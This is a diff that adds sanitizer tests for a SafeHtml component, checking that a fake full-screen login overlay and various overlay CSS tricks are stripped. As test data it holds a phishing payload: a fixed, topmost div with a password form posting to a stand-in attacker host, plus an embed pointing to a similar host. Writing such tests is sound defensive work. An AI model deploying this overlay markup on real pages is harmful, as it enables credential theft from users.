@@ -70,6 +70,53 @@ describe('SafeHtml', () => {
     expect(picture?.getAttribute('style')).toBe('width:100%')
   })
 
+  describe('a block posing as the app', () => {
+    const fakeLogin =
+      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
+      '<form action="https://evil.example/collect"><p>请登录</p><input name=pw type=password>' +
+      '<button>登录</button></form></div>'
+
+    it('keeps no form control, so nothing typed can be sent anywhere', () => {
+      const root = render(fakeLogin)
+      expect(root.querySelector('form, input, button')).toBeNull()
+      expect(root.textContent).toBe('请登录登录')
+    })
+
+    it('stays in the flow: no fixed layer over the app, only its harmless styling', () => {
+      const block = render(fakeLogin).querySelector('div')
+      expect([block?.style.position, block?.style.zIndex, block?.style.top, block?.style.left]).toEqual(['', '', '', ''])
+      expect(block?.style.background).not.toBe('')
+    })
+
+    it.each([
+      ['position:fixed', ['position'], []],
+      ['position:sticky;top:0', ['position', 'top'], []],
+      ['position:absolute;left:-10px;right:0', ['position', 'left', 'right'], []],
+      ['position:relative;bottom:400px', ['bottom'], ['position']],
+      ['z-index:9;color:red', ['z-index'], ['color']],
+      ['margin:-100vh 0 8px', ['margin-top'], ['margin-bottom']],
+      ['margin-left:-1px;margin-right:8px', ['margin-left'], ['margin-right']],
+      ['margin:calc(10px - 100vh) 0', ['margin-top', 'margin-bottom'], ['margin-left']],
+      ['margin:8px auto;width:50%', [], ['margin-top', 'margin-left', 'width']],
+    ])('"%s" loses %j and keeps %j', (style, gone, kept) => {
+      const block = render(`<p style="${style}">文字</p>`).querySelector('p')
+      for (const property of gone) expect(block?.style.getPropertyValue(property)).toBe('')
+      for (const property of kept) expect(block?.style.getPropertyValue(property)).not.toBe('')
+    })
+
+    it.each([
+      ['select', '<select><option>一</option></select>'],
+      ['textarea', '<textarea>密码</textarea>'],
+      ['embed', '<embed src="https://evil.test/a">'],
+      ['dialog', '<dialog open>登录</dialog>'],
+      ['[popover]', '<div popover>登录</div>'],
+      ['[contenteditable]', '<div contenteditable>密码</div>'],
+      ['svg [style*="fixed"]', '<svg><rect style="position:fixed" width="9" height="9"/></svg>'],
+    ])('draws no %s', (selector, html) => {
+      expect(render(html).querySelector(selector)).toBeNull()
+    })
+  })
+
   it.each([null, undefined, ''])('renders nothing for %s', (html) => {
     expect(render(html).innerHTML).toBe('')
   })
